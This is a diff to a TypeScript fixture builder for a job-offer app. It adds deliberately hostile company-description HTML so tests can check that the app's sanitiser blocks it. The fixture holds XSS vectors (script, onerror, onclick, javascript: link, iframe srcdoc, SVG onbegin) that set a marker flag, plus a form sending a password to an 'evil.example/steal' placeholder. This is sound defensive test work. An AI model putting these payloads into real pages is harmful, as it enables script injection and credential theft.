@@ -579,7 +579,29 @@ function buildProfile(plan: OfferPlan): string {
   );
 }
 
+/** Set by any markup below that would run: the app must leave it unset. */
+export const INJECTED_FLAG = '__kivoInjected';
+
+/**
+ * The showcase offer's company text carries links the app opens (web and mail) and markup that must
+ * never run in it: a script, event handlers, a "javascript:" link, a frame and a form.
+ */
+export const HOSTILE_COMPANY_HTML = [
+  '<p>Découvrez nos métiers sur <a href="https://www.hexalys.example/carrieres" target="_top">notre site carrières</a>',
+  ' ou <a href="mailto:recrutement@hexalys.example">écrivez-nous</a>.</p>',
+  `<script>window.${INJECTED_FLAG} = 'script'</script>`,
+  `<img src="/nowhere.png" onerror="window.${INJECTED_FLAG} = 'onerror'">`,
+  `<p onclick="window.${INJECTED_FLAG} = 'onclick'" data-testid="hostile_paragraph">Nos engagements RSE.</p>`,
+  `<a href="javascript:window.${INJECTED_FLAG} = 'javascript'" data-testid="hostile_link">En savoir plus</a>`,
+  `<iframe srcdoc="<script>parent.${INJECTED_FLAG} = 'frame'</script>"></iframe>`,
+  `<svg><animate onbegin="window.${INJECTED_FLAG} = 'svg'" attributeName="x" dur="1s"></animate></svg>`,
+  '<form action="https://evil.example/steal"><input name="password"></form>',
+].join('');
+
 function buildCompanyText(plan: OfferPlan): string {
+  if (plan.numeroOffre === SHOWCASE.FULL) {
+    return `<p><strong>${plan.company.name}</strong> ${COMPANY_PHRASE[plan.company.typeConvention]} qui compte ${plan.company.staff} collaborateurs.</p>${HOSTILE_COMPANY_HTML}`;
+  }
   if (plan.confidential) {
     return `<p>Notre client, acteur reconnu du secteur ${lowerFirst(plainLabel(plan.sector.parent.label))}, compte plus de ${plan.company.staff} collaborateurs.</p>`;
   }
